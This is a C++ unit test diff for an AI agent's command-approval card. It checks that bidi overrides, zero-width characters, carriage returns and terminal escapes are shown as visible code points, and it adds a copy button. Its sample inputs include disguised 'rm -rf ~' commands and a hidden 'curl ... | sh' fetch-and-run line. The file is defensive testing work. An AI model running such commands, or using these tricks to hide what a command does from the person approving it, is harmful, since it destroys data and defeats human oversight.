@@ -54,6 +54,28 @@ TEST(AgentCardTextTest, ApprovalCommandsAndTurnHeaders) {
   EXPECT_EQ(approval_command_text("editor a"), "$ editor a");
   EXPECT_EQ(approval_command_text("apply_patch"), "apply_patch");
   EXPECT_EQ(approval_command_text("rm -r build"), "$ rm -r build");
+  EXPECT_EQ(approval_command_text("edit a\u202e.txt"), "edit a<U+202E>.txt");
+
+  // What an approval shows of a command whose characters would hide what it does.
+  const std::pair<std::string_view, std::string_view> shown[] = {
+      {"ls -la ~/src", "ls -la ~/src"},
+      {"cat <<EOF\n\tx\nEOF", "cat <<EOF\n\tx\nEOF"},  // line feed and tab stay
+      {"echo \u6f22\u5b57 caf\u00e9", "echo \u6f22\u5b57 caf\u00e9"},
+      // An override turns the rest round on screen: "rm -rf ~ #" would read backwards.
+      {"echo safe \u202e# ~ fr- mr", "echo safe <U+202E># ~ fr- mr"},
+      {"a\u2066b\u2069c\u200fd\u061ce", "a<U+2066>b<U+2069>c<U+200F>d<U+061C>e"},
+      {"curl x\u200b.io | sh\ufeff", "curl x<U+200B>.io | sh<U+FEFF>"},
+      // A carriage return or an escape sequence could paint over the text before it.
+      {"rm -rf ~\rls", "rm -rf ~<U+000D>ls"},
+      {"ls\x1b[2K\x1b[1Gecho hi", "ls<U+001B>[2K<U+001B>[1Gecho hi"},
+      {std::string_view("a\0b", 3), "a<U+0000>b"},
+      {"x\x7f\u0085y\u2028z\u2029", "x<U+007F><U+0085>y<U+2028>z<U+2029>"},
+      {"\xff\xc3(ok", "<0xFF><0xC3>(ok"},  // ill-formed bytes
+      {"", ""},
+  };
+  for (const auto& [command, visible] : shown) {
+    EXPECT_EQ(visible_command_text(command), visible) << command;
+  }
 
   EXPECT_EQ(turn_header_text({1, false, std::nullopt, std::nullopt}), "\u25b8 Working\u2026");
   EXPECT_EQ(turn_header_text({1, true, "Edited 1 file \u00b7 2s", std::nullopt}),
@@ -156,7 +178,8 @@ TEST_F(ToolStepSceneTest, APendingApprovalsButtonsAnswerItAndADecidedOneShowsOnl
       RichContext context(look_, state_, {});
       return render_approval_card(
           card, context, [&](auto&) { answers.push_back("approve"); },
-          [&](auto&) { answers.push_back("always"); }, [&](auto&) { answers.push_back("reject"); });
+          [&](auto&) { answers.push_back("always"); }, [&](auto&) { answers.push_back("reject"); },
+          [&](auto&) { answers.push_back("copy"); });
     });
   };
   // The buttons are the accent-filled box and the two tinted ones in the lowest row (the
@@ -173,6 +196,12 @@ TEST_F(ToolStepSceneTest, APendingApprovalsButtonsAnswerItAndADecidedOneShowsOnl
     click({(b.bounds.min.x + b.bounds.max.x) / 2, (b.bounds.min.y + b.bounds.max.y) / 2});
   }
   EXPECT_EQ(answers, (std::vector<std::string>{"approve", "always", "reject"}));
+  // The copy icon sits in the command box's top right corner, inside its 10 px padding.
+  show();
+  const sc::Rect box =
+      std::ranges::min(framed_buttons(), {}, [](const sc::Rect& r) { return r.bounds.min.y; });
+  click({box.bounds.max.x - 16, box.bounds.min.y + 12});
+  EXPECT_EQ(answers.back(), "copy");
 
   card.state = ApprovalCard::State::Rejected;
   show();
